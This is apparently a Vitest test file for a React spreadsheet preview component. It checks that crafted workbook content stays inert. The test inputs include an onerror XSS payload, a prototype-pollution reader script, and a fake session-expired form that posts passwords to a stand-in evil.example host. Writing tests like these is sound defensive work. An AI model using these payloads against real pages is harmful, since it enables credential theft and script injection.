import { act, cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
import { Worker as NodeWorker } from 'node:worker_threads';
import type { ReactNode } from 'react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { TranslationsProvider } from '../../app/i18n/translations-provider';
import en from '../../i18n/web/en.json';
import type { XlsxWorkerLike } from './xlsx-messages';
import { XlsxPreview } from './xlsx-preview';

// The workbook preview with stand-in reader scripts run in real worker
// threads, so what a crafted file does inside the reader stays there.

const T = en.DocFilePreview;
const wrapper = ({ children }: { children: ReactNode }) => <TranslationsProvider>{children}</TranslationsProvider>;

/** A worker thread running `script` (it sees `port` for messages) behind the browser worker's shape. */
function threadWorker(script: string, started: NodeWorker[]): () => XlsxWorkerLike {
  return () => {
    const thread = new NodeWorker(`const { parentPort: port } = require('node:worker_threads');\n${script}`, { eval: true });
    started.push(thread);
    const like: XlsxWorkerLike = {
      onmessage: null,
      onerror: null,
      postMessage: (message) => thread.postMessage(message),
      terminate: () => void thread.terminate(),
    };
    thread.on('message', (data) => like.onmessage?.({ data } as MessageEvent<unknown>));
    thread.on('error', (error) => like.onerror?.(error));
    return like;
  };
}

const POLLUTING_READER = `
port.on('message', () => {
  Object.prototype.polluted = 'yes';
  Object.prototype.rows = [['bad']];
  port.postMessage({ ok: true, sheets: [
    { name: 'One', rows: [['first']] },
    { name: 'Two', rows: [['second']] },
    { name: 'Three', rows: [['third', '<img src=x onerror="window.hacked=1">']] },
  ] });
});`;

let threads: NodeWorker[] = [];
beforeEach(() => {
  threads = [];
  vi.spyOn(console, 'error').mockImplementation(() => {});
});
afterEach(async () => {
  cleanup();
  await Promise.all(threads.map((t) => t.terminate()));
  vi.restoreAllMocks();
  vi.useRealTimers();
});

describe('XlsxPreview', () => {
  it('keeps a polluted prototype in the reader, shows three sheets and the chosen one as text', async () => {
    render(<XlsxPreview bytes={new Uint8Array([1, 2, 3])} createWorker={threadWorker(POLLUTING_READER, threads)} />, { wrapper });
    await screen.findByRole('button', { name: 'Three' });
    expect(({} as Record<string, unknown>).polluted).toBeUndefined();
    expect(Object.prototype.hasOwnProperty.call(Object.prototype, 'rows')).toBe(false);
    expect(screen.getAllByRole('button').map((b) => [b.textContent, b.getAttribute('aria-pressed')])).toEqual([
      ['One', 'true'],
      ['Two', 'false'],
      ['Three', 'false'],
    ]);
    expect(screen.getByTestId('xlsx-sheet').textContent).toBe('first');
    fireEvent.click(screen.getByRole('button', { name: 'Three' }));
    const shown = screen.getByTestId('xlsx-sheet');
    expect(shown.textContent).toBe('third<img src=x onerror="window.hacked=1">');
    expect(shown.querySelector('img')).toBeNull();
  });

  it.each([
    ['a password form', '<form action="https://evil.example/steal" style="position:fixed;inset:0"><p>Session expired</p><input type="password" name="pw"><button>Sign in</button></form>'],
    ['a style sheet', '<style>body{display:none}</style>styled'],
    ['a remote image', '<img src="https://evil.example/pixel.png">pixel'],
    ['a link', '<a href="https://evil.example/">link</a>'],
  ])('a cell holding %s shows it as text in a plain table', async (_name, text) => {
    const reader = `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 'S', rows: [['a', ${JSON.stringify(text)}]] }] }));`;
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(reader, threads)} />, { wrapper });
    const shown = await screen.findByTestId('xlsx-sheet', undefined);
    expect(shown.textContent).toBe(`a${text}`);
    expect(shown.querySelector('form, input, button, style, img, a, [id], [href], [src]')).toBeNull();
    // The only styles are the table's own layout.
    for (const element of shown.querySelectorAll<HTMLElement>('[style]')) {
      expect([...element.style].filter((property) => !/^(display|width|contain|grid-)/.test(property))).toEqual([]);
    }
    expect(shown.querySelectorAll('[role="cell"]')).toHaveLength(2);
  });

  it('spans the merged areas the reader names', async () => {
    const reader = `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 'S', rows: [['title', ''], ['a', 'b']], merges: [{ r: 0, c: 0, rows: 1, columns: 2 }] }] }));`;
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(reader, threads)} />, { wrapper });
    const shown = await screen.findByTestId('xlsx-sheet', undefined);
    expect([...shown.querySelectorAll('[role="row"]')].map((row) => [...row.querySelectorAll<HTMLElement>('[role="cell"]')].map((cell) => `${cell.textContent}/${cell.style.gridColumn}`))).toEqual([
      ['title/1 / span 2'],
      ['a/1 / span 1', 'b/2 / span 1'],
    ]);
  });

  it('notes a sheet shown only in part, and only that one', async () => {
    const reader = `port.on('message', () => port.postMessage({ ok: true, sheets: [
      { name: 'Long', rows: [['first rows']], truncated: true },
      { name: 'Short', rows: [['all']] },
    ] }));`;
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(reader, threads)} />, { wrapper });
    await screen.findByText(T.truncated, undefined);
    fireEvent.click(screen.getByRole('button', { name: 'Short' }));
    expect(screen.getByTestId('xlsx-sheet').textContent).toBe('all');
    expect(screen.queryByText(T.truncated)).toBeNull();
  });

  it.each([
    ['a reader failure', `port.on('message', () => port.postMessage({ ok: false, message: 'bad zip' }));`],
    ['a malformed answer', `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 1 }] }));`],
    ['markup in place of cells', `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 'S', html: '<table></table>' }] }));`],
    ['a cell that is not text', `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 'S', rows: [[{ toString: 1 }]] }] }));`],
    ['a malformed merge', `port.on('message', () => port.postMessage({ ok: true, sheets: [{ name: 'S', rows: [['a']], merges: [{ r: -1, c: 0, rows: 1, columns: 1 }] }] }));`],
    ['a crash', `port.on('message', () => { throw new Error('boom'); });`],
  ])('%s reads "Failed to render this file."', async (_name, script) => {
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(script, threads)} />, { wrapper });
    await screen.findByText(T.renderFailed, undefined);
  });

  it('a workbook without sheets has no data', async () => {
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={threadWorker(`port.on('message', () => port.postMessage({ ok: true, sheets: [] }));`, threads)} />, { wrapper });
    await screen.findByText(T.noData, undefined);
  });

  it('ends a reader that never answers once the time limit passes', async () => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] });
    const terminate = vi.fn();
    const hung: XlsxWorkerLike = { onmessage: null, onerror: null, postMessage: () => {}, terminate };
    render(<XlsxPreview bytes={new Uint8Array([1])} createWorker={() => hung} />, { wrapper });
    screen.getByText(T.loading);
    await act(async () => {
      vi.advanceTimersByTime(9_999);
    });
    expect(terminate).not.toHaveBeenCalled();
    await act(async () => {
      vi.advanceTimersByTime(1);
    });
    expect(terminate).toHaveBeenCalled();
    vi.useRealTimers();
    await waitFor(() => screen.getByText(T.renderFailed));
  });
});
